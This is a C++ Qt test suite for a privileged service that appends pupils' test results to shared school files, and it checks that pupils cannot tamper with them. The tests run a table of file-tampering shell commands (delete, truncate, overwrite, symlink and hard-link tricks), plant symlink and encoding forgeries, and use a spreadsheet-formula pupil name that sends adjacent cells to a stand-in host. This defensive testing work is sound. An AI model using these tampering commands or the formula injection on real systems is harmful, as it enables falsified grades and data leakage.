// Who may change the results, on a working folder set up as the installed package sets it up:
// a pupil's account adds its run through the results service and can change nothing by any
// other way; the teacher (the package's group) can change everything; the service appends
// nothing but a block of the program's own shape to "Protokol" or the results log, only in the
// folders the administrator named, follows no link, and no pupil's process can hold it up.

#include <fcntl.h>
#include <grp.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <QElapsedTimer>
#include <QSysInfo>
#include <QThread>
#include <QtTest>
#include <memory>

#include "platform/cp1251.h"
#include "platform/host_name.h"
#include "platform/lock_file.h"
#include "rig/program_rig.h"
#include "screens/Title_u.h"
#include "screens/fonts.h"
#include "screens/questions.h"
#include "trust_folder.h"

using namespace Qt::Literals::StringLiterals;
using namespace trust;

namespace {

const QString kClassList = u"9А.kl"_s;
const QByteArray kBlock =
    "------------------------------------------\r\n"
    "Zadanne 1. Adkaz 5. Bal 1 z 3\r\n"
    " \r\n";

QString LogName() {
    return LogFileNameFor(QSysInfo::machineHostName());
}

QByteArray LogLine(int grade) {
    return EncodeCp1251(u"Іваноў Ілья (9А) 2026-3-5 9:7; бал:40 з 66; час:300 з 600; адзнака:"_s +
                        QString::number(grade)) +
           "\r\n";
}

// What a pupil or a teacher may try on a file; %1 the file, %2 the account's home.
const QList<QPair<const char*, QString>> kAttacks{
    {"delete", u"rm -f '%1'"_s},
    {"truncate", u"truncate -s 0 '%1'"_s},
    {"rewrite", u"printf x | dd of='%1' conv=notrunc status=none"_s},
    {"append", u"printf x >> '%1'"_s},
    {"rename", u"mv '%1' '%1.old'"_s},
    {"chmod", u"chmod 666 '%1'"_s},
    {"symlink over it", u"ln -sf /dev/null '%1'"_s},
    {"symlink beside it", u"ln -s '%1' '%1.link'"_s},
    {"hard link from home", u"ln '%1' '%2/link'"_s},
};

}  // namespace

class TestTrust : public QObject {
    Q_OBJECT

  private:
    std::unique_ptr<TPlace> place_;
    QString lab_;
    int folders_ = 0;

    // A working folder as a lab uses it: its results files made by the helper for a pupil, a
    // class list put there by the teacher.
    QString FilledFolder(const QString& name) {
        const QString folder = place_->NewFolder(name);
        if (folder.isEmpty()) return {};
        const TAccount pupil = Pupil(kNobody);
        if (RunAs(pupil, folder, place_->Helper(), {u"append"_s, u"protokol"_s, u"1000"_s}, kBlock)
                    .code != 0 ||
            RunAs(pupil, folder, place_->Helper(), {u"append"_s, u"log"_s, u"1000"_s}, LogLine(7))
                    .code != 0)
            return {};
        const QString list = QDir(folder).filePath(kClassList);
        if (!WriteAll(list, EncodeCp1251(u"Іваноў Ілья\r\nШыла Уладзіслаў\r\n"_s)) ||
            !Own(list, kPackage, kPackage, 0664))
            return {};
        return folder;
    }

    QString FileOf(const QString& folder, const QString& which) {
        return QDir(folder).filePath(which == u"log" ? LogName() : which);
    }

  private slots:
    void initTestCase() {
        QString why;
        const QString where = PlaceFor({QStringLiteral(TRUST_PLACE), QDir::tempPath()}, why);
        if (where.isEmpty()) QSKIP(qPrintable(why));
        place_ = std::make_unique<TPlace>(where, QStringLiteral(VOLMERA_APPEND),
                                          QStringLiteral(VOLMERA_APPENDD));
        QVERIFY(place_->Ok());
        lab_ = FilledFolder(u"lab"_s);
        QVERIFY(!lab_.isEmpty());
        InstallFontSubstitutes();
    }

    void results_files_are_the_package_accounts() {
        for (const QString& name : {u"Protokol"_s, LogName()}) {
            struct stat info {};
            QVERIFY(::lstat(Path8(QDir(lab_).filePath(name)).constData(), &info) == 0);
            QCOMPARE(info.st_uid, kPackage);
            QCOMPARE(info.st_gid, kPackage);
            QCOMPARE(info.st_mode & 07777, mode_t(0664));
        }
    }

    void a_pupil_changes_no_file_data() {
        QTest::addColumn<uid_t>("pupil");
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("command");
        for (const uid_t pupil : {kNobody, kDaemon}) {
            for (const QString& file : {u"Protokol"_s, u"log"_s, kClassList}) {
                for (const auto& [name, command] : kAttacks) {
                    QTest::addRow("%s: %s %s", pupil == kNobody ? "nobody" : "daemon", name,
                                  qPrintable(file))
                        << pupil << file << command;
                }
            }
        }
    }

    void a_pupil_changes_no_file() {
        QFETCH(uid_t, pupil);
        QFETCH(QString, file);
        QFETCH(QString, command);
        const QString path = FileOf(lab_, file);
        const QByteArray before = Snapshot(path);
        const QStringList names = Names(lab_);

        const TRun run = ShellAs(Pupil(pupil), lab_, command.arg(path, place_->Home(pupil)));
        QVERIFY2(run.code > 0, run.output.constData());
        QCOMPARE(Snapshot(path), before);
        QCOMPARE(Names(lab_), names);
        QVERIFY(Names(place_->Home(pupil)).isEmpty());
    }

    // The same, as the teacher: every change goes through. A file's mode is its owner's (the
    // package's account) to change, so chmod is no teacher's business.
    void the_teacher_changes_any_file_data() {
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("command");
        for (const QString& file : {u"Protokol"_s, u"log"_s, kClassList}) {
            for (const auto& [name, command] : kAttacks) {
                if (QByteArray(name) == "chmod") continue;
                QTest::addRow("%s %s", name, qPrintable(file)) << file << command;
            }
        }
    }

    void the_teacher_changes_any_file() {
        QFETCH(QString, file);
        QFETCH(QString, command);
        const QString folder = FilledFolder(u"folder-"_s + QString::number(++folders_));
        QVERIFY(!folder.isEmpty());
        const QString path = FileOf(folder, file);
        const QString home = place_->Home(kTeacher);
        QFile::remove(home + u"/link"_s);
        const auto state = [&] {
            return Snapshot(path) + Snapshot(home + u"/link"_s) + Names(folder).join(u'/').toUtf8();
        };
        const QByteArray before = state();

        const TRun run = ShellAs(Teacher(), folder, command.arg(path, home));
        QVERIFY2(run.code == 0, run.output.constData());
        QVERIFY(state() != before);
    }

    // Whatever the helper is asked or finds, it writes nothing but a block of the program's own
    // shape to the file of that name itself.
    void the_helper_refuses_data() {
        QTest::addColumn<QString>("setting");
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QByteArray>("input");
        QTest::addColumn<int>("code");
        const QStringList protocol{u"append"_s, u"protokol"_s, u"200"_s};
        const QStringList log{u"append"_s, u"log"_s, u"200"_s};
        QTest::newRow("Protokol a symlink to the class list, placed by root")
            << u"symlink"_s << protocol << kBlock << 1;
        QTest::newRow("Protokol a symlink to a class list, in the pupil's own folder")
            << u"pupil's folder"_s << protocol << kBlock << 2;
        QTest::newRow("Protokol a hard link of the class list")
            << u"hard link"_s << protocol << kBlock << 1;
        QTest::newRow("Protokol a FIFO") << u"fifo"_s << protocol << kBlock << 1;
        QTest::newRow("a check of a symlinked Protokol")
            << u"symlink"_s << QStringList{u"check"_s, u"protokol"_s} << QByteArray() << 1;
        QTest::newRow("the class list named in the call")
            << u""_s << QStringList{u"append"_s, kClassList, u"200"_s} << kBlock << 2;
        QTest::newRow("a name after the call")
            << u""_s << (protocol + QStringList{kClassList}) << kBlock << 2;
        QTest::newRow("a waiting time that is no number")
            << u""_s << QStringList{u"append"_s, u"protokol"_s, u"-1"_s} << kBlock << 2;
        QTest::newRow("a log line sent as a Protokol block")
            << u""_s << protocol << LogLine(7) << 2;
        QTest::newRow("a Protokol block sent as a log line") << u""_s << log << kBlock << 2;
        QTest::newRow("two log lines") << u""_s << log << LogLine(7) + LogLine(8) << 2;
        QTest::newRow("a log line with a mark no grading gives")
            << u""_s << log << LogLine(7).replace("66", "99") << 2;
        QTest::newRow("a block without its closing line")
            << u""_s << protocol << kBlock.chopped(3) << 2;
        QTest::newRow("a line ended by LF alone")
            << u""_s << protocol << QByteArray(kBlock).replace("Bal 1 z 3\r\n", "Bal 1 z 3\n") << 2;
        QTest::newRow("a CR inside a line")
            << u""_s << protocol << QByteArray(kBlock).replace("Bal", "\rBal") << 2;
        QTest::newRow("a NUL") << u""_s << protocol << QByteArray(kBlock).replace('Z', '\0') << 2;
        QTest::newRow("no block") << u""_s << protocol << QByteArray() << 2;
        QByteArray huge = kBlock.left(44);
        while (huge.size() <= (64 << 10)) huge += "Zadanne 1. Adkaz 5. Bal 1 z 3\r\n";
        QTest::newRow("a block longer than any run's") << u""_s << protocol << huge + " \r\n" << 2;
        // Windows-1251 is all the program writes: a byte-order mark or UTF-8 would have a reader
        // take the file's honest lines for another encoding.
        QTest::newRow("a block opening with a UTF-16 byte-order mark")
            << u""_s << protocol << "\xFF\xFE" + kBlock << 2;
        QTest::newRow("a log line opening with a UTF-8 byte-order mark")
            << u""_s << log << "\xEF\xBB\xBF" + LogLine(7) << 2;
        QTest::newRow("a block in UTF-8")
            << u""_s << protocol
            << QByteArray(kBlock).replace("Zadanne", QString(u"Заданне"_s).toUtf8()) << 2;
    }

    void the_helper_refuses() {
        QFETCH(QString, setting);
        QFETCH(QStringList, arguments);
        QFETCH(QByteArray, input);
        QFETCH(int, code);
        QString folder = FilledFolder(u"folder-"_s + QString::number(++folders_));
        QVERIFY(!folder.isEmpty());
        const QString list = QDir(folder).filePath(kClassList);
        const QString protocol = QDir(folder).filePath(u"Protokol"_s);
        if (setting != u"") QVERIFY(QFile::remove(protocol));
        if (setting == u"symlink") QVERIFY(QFile::link(kClassList, protocol));
        if (setting == u"hard link") QVERIFY(::link(Path8(list), Path8(protocol)) == 0);
        if (setting == u"fifo") {
            QVERIFY(::mkfifo(Path8(protocol).constData(), 0664) == 0);
            QVERIFY(Own(protocol, kPackage, kPackage, 0664));
        }
        if (setting == u"pupil's folder") {
            folder = place_->Home(kNobody);
            QVERIFY(QFile::link(list, QDir(folder).filePath(u"Protokol"_s)));
            const QString lock = QDir(folder).filePath(u".Protokol.lock"_s);
            QVERIFY(WriteAll(lock, {}) && Own(lock, kNobody, kNobody, 0600));
        }
        const QByteArray before = Snapshot(list) + Snapshot(QDir(folder).filePath(u"Protokol"_s));
        const QStringList names = Names(folder);

        const TRun run = RunAs(Pupil(kNobody), folder, place_->Helper(), arguments, input);
        QCOMPARE(run.code, code);
        // One short line at most, and never a file's contents.
        QVERIFY2(run.output.isEmpty() ||
                     (run.output.startsWith("volmera-append: ") && run.output.count('\n') == 1),
                 run.output.constData());
        QCOMPARE(Snapshot(list) + Snapshot(QDir(folder).filePath(u"Protokol"_s)), before);
        QCOMPARE(Names(folder), names);
        if (setting == u"pupil's folder") {
            QFile::remove(QDir(folder).filePath(u"Protokol"_s));
            QFile::remove(QDir(folder).filePath(u".Protokol.lock"_s));
        }
    }

    // The service writes only into the folders the administrator named, whatever rights it has
    // elsewhere: not into a pupil's own folder, nor into a teacher's archive folder that the
    // package's account may write (2775, its group's default), however the folder is named.
    void only_the_administrators_folders_data() {
        QTest::addColumn<QString>("where");
        QTest::addColumn<uid_t>("account");
        QTest::newRow("a pupil's own folder") << u"home"_s << kNobody;
        QTest::newRow("the teacher's archive folder, by a pupil") << u"archive"_s << kNobody;
        QTest::newRow("the teacher's archive folder, by the teacher") << u"archive"_s << kTeacher;
        QTest::newRow("the archive by a link to it") << u"link"_s << kNobody;
    }

    void only_the_administrators_folders() {
        QFETCH(QString, where);
        QFETCH(uid_t, account);
        const QString archive = QDir(place_->Path(u"archive"_s)).exists()
                                    ? place_->Path(u"archive"_s)
                                    : place_->NewFolder(u"archive"_s, false);
        QVERIFY(!archive.isEmpty());
        const QString protocol = QDir(archive).filePath(u"Protokol"_s);
        if (!QFile::exists(protocol)) {
            QVERIFY(WriteAll(protocol, kBlock) && Own(protocol, kPackage, kPackage, 0664));
        }
        QString folder = where == u"home" ? place_->Home(account) : archive;
        if (where == u"link") {
            folder = place_->Path(u"link-to-archive"_s);
            if (!QFileInfo(folder).isSymLink()) QVERIFY(QFile::link(archive, folder));
        }
        const QByteArray before = Snapshot(protocol);
        const QStringList names = Names(archive);
        const QStringList homeNames = Names(place_->Home(account));
        const TAccount caller = account == kTeacher ? Teacher() : Pupil(account);
        for (const QString& kind : {u"protokol"_s, u"log"_s}) {
            const TRun run = RunAs(caller, folder, place_->Helper(), {u"append"_s, kind, u"200"_s},
                                   kind == u"log" ? LogLine(7) : kBlock);
            QCOMPARE(run.code, 2);
        }
        QCOMPARE(Snapshot(protocol), before);
        QCOMPARE(Names(archive), names);
        QCOMPARE(Names(place_->Home(account)), homeNames);
        QVERIFY(place_->ServiceLog().contains("is not one it serves"));
    }

    // A pupil may stop or freeze his own helper, the program's messenger, as it waits for a
    // file another writer holds: it holds no lock, so the block the service already has goes
    // in once the file frees, and an honest run after it goes in at once. (A frozen helper that
    // held the file's lock used to keep every writer of the lab waiting.)
    void a_pupil_who_stops_his_helper_holds_nothing_up_data() {
        QTest::addColumn<QString>("how");
        for (const char* how : {"STOP", "KILL", "freeze"}) QTest::newRow(how) << how;
    }

    void a_pupil_who_stops_his_helper_holds_nothing_up() {
        QFETCH(QString, how);
        const QString folder = FilledFolder(u"folder-"_s + QString::number(++folders_));
        QVERIFY(!folder.isEmpty());
        const QString protocolPath = QDir(folder).filePath(u"Protokol"_s);
        const QByteArray before = ReadAll(protocolPath);
        // Another writer holds the file, so the pupil's block waits in the service.
        TLockFile other;
        QVERIFY(
            other.Open(QFileInfo(QDir(folder).filePath(u".Protokol.lock"_s)).filesystemFilePath()));
        QCOMPARE(other.TryLock(), TLockTry::Taken);
        // The pupil's own group of processes, as his desktop session delegates one to him.
        const QString group = u"/sys/fs/cgroup/unified/volmera-trust-pupil"_s;
        const bool freeze = how == u"freeze";
        if (freeze) {
            if (!QDir(u"/sys/fs/cgroup/unified"_s).exists() && !QDir(group).exists())
                QSKIP("no cgroup2 hierarchy to delegate to the pupil");
            QDir().rmdir(group);
            QVERIFY(QDir().mkdir(group));
            for (const QString& file : {u""_s, u"/cgroup.procs"_s, u"/cgroup.freeze"_s})
                QVERIFY(::chown(Path8(group + file).constData(), kNobody, kNobody) == 0);
        }
        // The helper starts in the pupil's own group, as his session's processes do.
        QProcess helper;
        helper.setWorkingDirectory(folder);
        helper.setProcessChannelMode(QProcess::ForwardedChannels);
        QProcessEnvironment environment;
        environment.insert(u"VOLMERA_APPEND_SERVICE"_s, place_->Socket());
        environment.insert(u"PATH"_s, u"/usr/sbin:/usr/bin:/sbin:/bin"_s);
        helper.setProcessEnvironment(environment);
        const QString join = freeze ? u"echo $$ > %1/cgroup.procs && "_s.arg(group) : QString();
        helper.start(u"/bin/sh"_s,
                     {u"-c"_s, join + u"exec setpriv --reuid=65534 --regid=65534 --clear-groups "
                                      u"'%1' append protokol 20000"_s.arg(place_->Helper())});
        QVERIFY(helper.waitForStarted());
        helper.write(kBlock);
        QVERIFY(helper.waitForBytesWritten(5000));
        helper.closeWriteChannel();
        // The service has the block and waits for the file.
        QTest::qWait(1000);

        const QString pid = QString::number(helper.processId());
        const TRun run =
            freeze ? ShellAs(Pupil(kNobody), folder, u"echo 1 > %1/cgroup.freeze"_s.arg(group))
                   : ShellAs(Pupil(kNobody), folder, u"kill -%1 %2"_s.arg(how, pid));
        QVERIFY2(run.code == 0, run.output.constData());
        other.Close();
        // The pupil's block lands though its helper is stopped, frozen or gone.
        QTRY_COMPARE_WITH_TIMEOUT(ReadAll(protocolPath), before + kBlock, 10'000);
        // Another pupil's run goes in at once.
        QElapsedTimer clock;
        clock.start();
        const QByteArray next = QByteArray(kBlock).replace("Bal 1", "Bal 2");
        const TRun honest = RunAs(Pupil(kDaemon), folder, place_->Helper(),
                                  {u"append"_s, u"protokol"_s, u"1000"_s}, next);
        QCOMPARE(honest.code, 0);
        QVERIFY2(clock.elapsed() < 3000, qPrintable(QString::number(clock.elapsed())));
        QCOMPARE(ReadAll(protocolPath), before + kBlock + next);
        if (freeze) ShellAs(Pupil(kNobody), folder, u"echo 0 > %1/cgroup.freeze"_s.arg(group));
        helper.kill();
        helper.waitForFinished();
        if (freeze) QDir().rmdir(group);
    }

    // A pupil who floods the service: past the runs an hour any lab reaches, every block of his
    // account is refused and logged with the account's name; the honest runs already written and
    // another pupil's next run are untouched.
    void a_flood_is_refused() {
        QString why;
        const QString where = PlaceFor({QStringLiteral(TRUST_PLACE), QDir::tempPath()}, why);
        TPlace limited(where, QStringLiteral(VOLMERA_APPEND), QStringLiteral(VOLMERA_APPENDD), 20);
        QVERIFY(limited.Ok());
        const QString folder = limited.NewFolder(u"lab"_s);
        QVERIFY(!folder.isEmpty());
        QByteArray written;
        int refused = 0;
        for (int n = 0; n < 40; ++n) {
            const QByteArray block = QByteArray(kBlock).replace("1 z 3", QByteArray::number(n));
            const TRun run = RunAs(Pupil(kNobody), folder, limited.Helper(),
                                   {u"append"_s, u"protokol"_s, u"200"_s}, block);
            if (run.code == 0)
                written += block;
            else if (run.code == 2)
                ++refused;
        }
        QCOMPARE(refused, 20);
        QCOMPARE(ReadAll(QDir(folder).filePath(u"Protokol"_s)), written);
        QVERIFY(limited.ServiceLog().contains("within the last hour already (account nobody"));
        const TRun other = RunAs(Pupil(kDaemon), folder, limited.Helper(),
                                 {u"append"_s, u"protokol"_s, u"200"_s}, kBlock);
        QCOMPARE(other.code, 0);
        QCOMPARE(ReadAll(QDir(folder).filePath(u"Protokol"_s)), written + kBlock);
    }

    // A computer that hangs or dies in the middle of taking over a lock left by one switched off
    // holds no run up for longer than the stale time (the service's, 15 s) and a few seconds:
    // the service's account frozen right after it took the stale lock file's takeover byte, or
    // the lock file left under a second name by a taker killed between giving it its name back
    // and taking the other away. The run goes in, and the block the computer switched off left
    // cut is finished, each once.
    void a_takeover_left_half_done_holds_nothing_up_data() {
        QTest::addColumn<QString>("left");
        QTest::newRow("a taker frozen with the takeover byte") << u"frozen taker"_s;
        QTest::newRow("a lock file under two names") << u"two names"_s;
    }

    void a_takeover_left_half_done_holds_nothing_up() {
        QFETCH(QString, left);
        const QString folder = FilledFolder(u"folder-"_s + QString::number(++folders_));
        QVERIFY(!folder.isEmpty());
        const QString protocolPath = QDir(folder).filePath(u"Protokol"_s);
        const QString lockPath = QDir(folder).filePath(u".Protokol.lock"_s);
        const QByteArray before = ReadAll(protocolPath);
        const QStringList names = Names(folder);
        // Processes of the package's account, each stopped once it has done what a computer did
        // before it hung; ended with the test.
        struct TStopped {
            QList<pid_t> pids;
            ~TStopped() {
                for (const pid_t pid : pids) {
                    ::kill(pid, SIGKILL);
                    ::waitpid(pid, nullptr, 0);
                }
            }
        } stopped;
        const auto stopAfter = [&stopped](const auto& act) {
            int ready[2];
            if (::pipe(ready) != 0) return false;
            const pid_t pid = ::fork();
            if (pid == 0) {
                ::close(ready[0]);
                const char done = ::setgroups(0, nullptr) == 0 &&
                                          ::setresgid(kPackage, kPackage, kPackage) == 0 &&
                                          ::setresuid(kPackage, kPackage, kPackage) == 0 && act()
                                      ? '1'
                                      : '0';
                if (::write(ready[1], &done, 1) == 1 && done == '1') ::raise(SIGSTOP);
                ::_exit(0);
            }
            ::close(ready[1]);
            if (pid > 0) stopped.pids << pid;
            char done = '0';
            int status = 0;
            const bool frozen = pid > 0 && ::read(ready[0], &done, 1) == 1 && done == '1' &&
                                ::waitpid(pid, &status, WUNTRACED) == pid && WIFSTOPPED(status);
            ::close(ready[0]);
            return frozen;
        };
        QByteArray cut;
        if (left == u"frozen taker") {
            // Switched off in the middle of an append: the lock held, the block's journal in the
            // lock file, half the block in Protokol.
            cut = QByteArray(kBlock).replace("Bal 1", "Bal 3");
            const std::string journal = "volmera-lock hung-pc 4242 00000000000000ff-1\nappend " +
                                        std::to_string(before.size()) + ' ' +
                                        std::to_string(cut.size()) + '\n' + cut.toStdString();
            const QByteArray half = cut.left(cut.size() / 2);
            const QByteArray protocol8 = Path8(protocolPath);
            const std::filesystem::path lockFile = QFileInfo(lockPath).filesystemFilePath();
            QVERIFY(stopAfter([&] {
                auto* lock = new TLockFile;  // held until the process ends
                const int file = ::open(protocol8.constData(), O_WRONLY | O_APPEND);
                return lock->Open(lockFile, false, true) && lock->TryLock() == TLockTry::Taken &&
                       lock->WriteAt(0, journal, true) && lock->Sync() && file >= 0 &&
                       ::write(file, half.constData(), size_t(half.size())) == half.size() &&
                       ::fsync(file) == 0;
            }));
            // Another computer judged the lock stale and took its takeover byte, and hung.
            QVERIFY(stopAfter([&] {
                auto* lock = new TLockFile;
                return lock->Open(lockFile, false, true) &&
                       lock->TryLockTakeover() == TLockTry::Taken;
            }));
        } else {
            const TRun linked =
                ShellAs({kPackage, kPackage, 0}, folder,
                        u"ln .Protokol.lock .Protokol.lock.00000000000000aa.retired"_s);
            QVERIFY2(linked.code == 0, linked.output.constData());
        }

        QElapsedTimer clock;
        clock.start();
        const TRun honest = RunAs(Pupil(kNobody), folder, place_->Helper(),
                                  {u"append"_s, u"protokol"_s, u"40000"_s}, kBlock);
        QVERIFY2(honest.code == 0, qPrintable(QString::number(honest.code) + u" after "_s +
                                              QString::number(clock.elapsed()) + u" ms"_s));
        QVERIFY2(clock.elapsed() < 20'000, qPrintable(QString::number(clock.elapsed())));
        QCOMPARE(ReadAll(protocolPath), before + cut + kBlock);
        QCOMPARE(Names(folder), names);
    }

    // Two pupils' whole runs through the real screens, their log lines and Protokol blocks then
    // handed to the helper from the pupils' accounts: everything lands as the program wrote it.
    void pupils_runs_land() {
        const QString folder = place_->NewFolder(u"runs"_s);
        QVERIFY(!folder.isEmpty());
        QByteArray log;
        QByteArray protocol;
        for (const uid_t pupil : {kNobody, kDaemon}) {
            TProgramRig program(pupil);
            QVERIFY(program.WriteClassList(kClassList, {u"Іваноў Ілья"_s, u"Шыла Уладзіслаў"_s}));
            QVERIFY(program.WriteStartPictures());
            program.Start();
            QVERIFY(QTest::qWaitForWindowActive(&program.flow->Title()));
            program.Register(1, pupil == kNobody ? 0 : 1);
            for (int task = 0; task < 40 && program.Front() == TScreen::Test; ++task)
                program.Answer(pupil == kNobody);
            QCOMPARE(program.Front(), TScreen::Results);
            program.LeaveResults();
            const QByteArray line = program.Log();
            const QByteArray block = program.Protocol();
            QVERIFY(!line.isEmpty() && !block.isEmpty());

            for (const auto& [kind, bytes] : {std::pair{u"log"_s, line}, {u"protokol"_s, block}}) {
                const TRun run = RunAs(Pupil(pupil), folder, place_->Helper(),
                                       {u"append"_s, kind, u"1000"_s}, bytes);
                QVERIFY2(run.code == 0, run.output.constData());
            }
            log += line;
            protocol += block;
        }
        QCOMPARE(ReadAll(QDir(folder).filePath(LogName())), log);
        QCOMPARE(ReadAll(QDir(folder).filePath(u"Protokol"_s)), protocol);
    }

    // What a pupil can put into a folder for the teacher's journal, done as a pupil does it, and
    // what the teacher then sees from `volmera-results --export` into his own folder: its exit
    // code, what it lists as not read and as only told, and the rows of the CSV. Where no
    // package set the folder up, every account may write it and the program appends the runs
    // there itself; and the pupil's name in a log line is free text wherever the helper writes.
    void the_journal_sees_through_what_a_pupil_forged_data() {
        QTest::addColumn<QString>("forgery");
        QTest::addColumn<int>("code");
        QTest::addColumn<QStringList>("notRead");
        QTest::addColumn<QStringList>("told");
        QTest::addColumn<QStringList>("rows");
        const QString log = u"KLAS-3"_s;
        // Runs at 9:01, 9:02, 9:03 of 5 March 2026, each the pupil's only one.
        const auto row = [](const QString& pupil, int minute, int points, int mark,
                            const QString& computer, const QString& ending = {}) {
            return u"9А,%1,2026-03-05 09:0%2,%3,66,300,600,%4,%5,так,%6"_s.arg(pupil)
                .arg(minute)
                .arg(points)
                .arg(mark)
                .arg(computer, ending);
        };
        // The whole log was read as UTF-16: not one run, and nothing told as lost.
        QTest::newRow("a log whose first line starts with FF FE")
            << u"byte-order mark"_s << 4
            << QStringList{log + u", радок 1: чужы радок: «яюforged»"_s} << QStringList{}
            << QStringList{row(u"Антонаў Антон"_s, 1, 20, 4, log),
                           row(u"Бабко Вера"_s, 2, 30, 5, log),
                           row(u"Вайцэховіч Віктар"_s, 3, 40, 7, log)};
        // The whole Protokol was read as UTF-8: every honest block after it in question marks.
        QTest::newRow("a first Protokol block of 64 KiB of UTF-8")
            << u"UTF-8 block"_s << 4
            << QStringList{u"Protokol, радок 1: пратакол абарваны: «Першы радок»"_s}
            << QStringList{}
            << QStringList{row(u"Антонаў Антон"_s, 1, 20, 4, log, u"усе заданні"_s),
                           row(u"Бабко Вера"_s, 2, 30, 5, log, u"усе заданні"_s)};
        // The link was followed into the pupil's home and read as a computer's log.
        QTest::newRow("a log symlinked into a pupil's home")
            << u"symlink"_s << 4
            << QStringList{u"KLAS-7: спасылка, не прачытана: «%1/forged»"_s.arg(
                   place_->Home(kNobody))}
            << QStringList{} << QStringList{row(u"Антонаў Антон"_s, 1, 20, 4, log)};
        // A spreadsheet took the name for a formula that reads the cells beside it.
        QTest::newRow("a pupil named by a formula")
            << u"formula"_s << 0 << QStringList{} << QStringList{}
            << QStringList{
                   row(u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&B3&C3;\"\"Адкрыць\"\")\""_s, 2,
                       66, 10, LogName()),
                   row(u"Антонаў Антон"_s, 1, 20, 4, LogName())};
    }

    void the_journal_sees_through_what_a_pupil_forged() {
        QFETCH(QString, forgery);
        QFETCH(int, code);
        QFETCH(QStringList, notRead);
        QFETCH(QStringList, told);
        QFETCH(QStringList, rows);
        const TAccount forger = Pupil(kNobody);
        const TAccount honest = Pupil(kDaemon);
        // A run's log line and its Protokol block as the program writes them.
        struct TPupil {
            QString name;
            int minute, points, mark;
            QString When() const { return u"2026-3-5 9:"_s + QString::number(minute); }
            QByteArray LogLine() const {
                return EncodeCp1251(
                           u"%1 (9А) %2; бал:%3 з 66; час:300 з 600; адзнака:%4"_s.arg(name, When())
                               .arg(points)
                               .arg(mark)) +
                       "\r\n";
            }
            QByteArray Block(const QString& computer) const {
                return EncodeCp1251(
                    u"------------------------------------------\r\n%1 (9А)\r\nЗаданне 1\r\n"
                    "Колькі вольт паказвае вольтметр?\r\nАдказ\r\n4,5\r\nБал: %2 з 3\r\n"
                    "%1 (9А) %3 %4. Адзнака %5. Балы %6. Час 300 секунд.\r\n \r\n"_s.arg(name)
                        .arg(std::min(points, 3))
                        .arg(When(), computer)
                        .arg(mark)
                        .arg(points));
            }
        };
        const QList<TPupil> pupils{{u"Антонаў Антон"_s, 1, 20, 4},
                                   {u"Бабко Вера"_s, 2, 30, 5},
                                   {u"Вайцэховіч Віктар"_s, 3, 40, 7}};
        // Bytes into a file of a folder (or onto its end) as an account writes them.
        const auto write = [](const TAccount& account, const QString& folder, const QString& name,
                              const QByteArray& bytes, bool append = false) {
            return RunAs(account, folder, u"/bin/sh"_s,
                         {u"-c"_s, (append ? u"cat >> '"_s : u"cat > '"_s) + name + u'\''}, bytes)
                       .code == 0;
        };

        QString folder;
        if (forgery == u"formula") {
            folder = place_->NewFolder(u"forged-"_s + QString::number(++folders_));
            QVERIFY(!folder.isEmpty());
            const TPupil formula{u"=HYPERLINK(\"http://x.example/?\"&B3&C3;\"Адкрыць\")"_s, 2, 66,
                                 10};
            for (const auto& [account, line] :
                 {std::pair{honest, pupils[0].LogLine()}, {forger, formula.LogLine()}}) {
                const TRun added = RunAs(account, folder, place_->Helper(),
                                         {u"append"_s, u"log"_s, u"1000"_s}, line);
                QVERIFY2(added.code == 0, added.output.constData());
            }
        } else {
            folder = place_->Path(u"open-"_s + QString::number(++folders_));
            QVERIFY(QDir().mkdir(folder) && Own(folder, 0, 0, 0777));
            // The forger's file comes first, made for every account to append to.
            const auto forge = [&](const QString& name, const QByteArray& bytes) {
                return write(forger, folder, name, bytes) &&
                       ShellAs(forger, folder, u"chmod 666 "_s + name).code == 0;
            };
            if (forgery == u"byte-order mark") {
                QVERIFY(forge(u"KLAS-3"_s, QByteArray("\xFF\xFE") + "forged\r\n"));
                for (const TPupil& pupil : pupils)
                    QVERIFY(write(honest, folder, u"KLAS-3"_s, pupil.LogLine(), true));
            } else if (forgery == u"UTF-8 block") {
                QByteArray block = "------------------------------------------\r\n";
                block += u"Першы радок\r\n"_s.toUtf8();
                while (block.size() < 64 * 1024)
                    block += u"Заданне 1. Адказ: пяць. Бал: 1 з 3. Усё ў UTF-8.\r\n"_s.toUtf8();
                QVERIFY(forge(u"Protokol"_s, block + " \r\n"));
                for (const TPupil& pupil : pupils.mid(0, 2)) {
                    QVERIFY(write(honest, folder, u"KLAS-3"_s, pupil.LogLine(), true));
                    QVERIFY(write(honest, folder, u"Protokol"_s, pupil.Block(u"KLAS-3"_s), true));
                }
            } else if (forgery == u"symlink") {
                QVERIFY(write(honest, folder, u"KLAS-3"_s, pupils[0].LogLine()));
                const QString home = place_->Home(kNobody);
                const TPupil best{u"Бабко Вера"_s, 9, 66, 10};
                QVERIFY(write(forger, home, u"forged"_s, best.LogLine()));
                const TRun linked = ShellAs(
                    forger, folder,
                    u"chmod 755 '%1' && chmod 644 '%1/forged' && ln -s '%1/forged' KLAS-7"_s.arg(
                        home));
                QVERIFY2(linked.code == 0, linked.output.constData());
            }
        }
        // The teacher may name the folder through a link of his own.
        const QString named = folder + u"-link"_s;
        QVERIFY(QFile::link(folder, named));
        const QString csv = place_->Home(kTeacher) + u"/journal.csv"_s;
        QFile::remove(csv);

        const TRun exported = RunAs(Teacher(), place_->Home(kTeacher),
                                    QStringLiteral(RESULTS_PROGRAM), {u"--export"_s, csv, named});
        ::chmod(Path8(place_->Home(kNobody)).constData(), 0700);
        QFile::remove(place_->Home(kNobody) + u"/forged"_s);
        const QString said = QString::fromUtf8(exported.output);
        QVERIFY2(exported.code == code, qPrintable(said));
        // The lines under a heading of what it says.
        const auto listed = [&](const QString& heading) {
            QStringList lines;
            bool under = false;
            for (const QString& line : said.split(u'\n')) {
                if (!line.startsWith(u"  "_s))
                    under = line.startsWith(heading);
                else if (under)
                    lines << line.mid(2);
            }
            return lines;
        };
        QCOMPARE(listed(u"Не прачытана"_s), notRead);
        QCOMPARE(listed(u"Для ведама"_s), told);
        const QByteArray written = ReadAll(csv);
        QVERIFY(written.startsWith("\xEF\xBB\xBF"));
        QStringList lines = QString::fromUtf8(written.mid(3)).split(u"\r\n"_s);
        QCOMPARE(lines.takeLast(), QString());
        lines.removeFirst();  // the header
        QCOMPARE(lines, rows);
    }

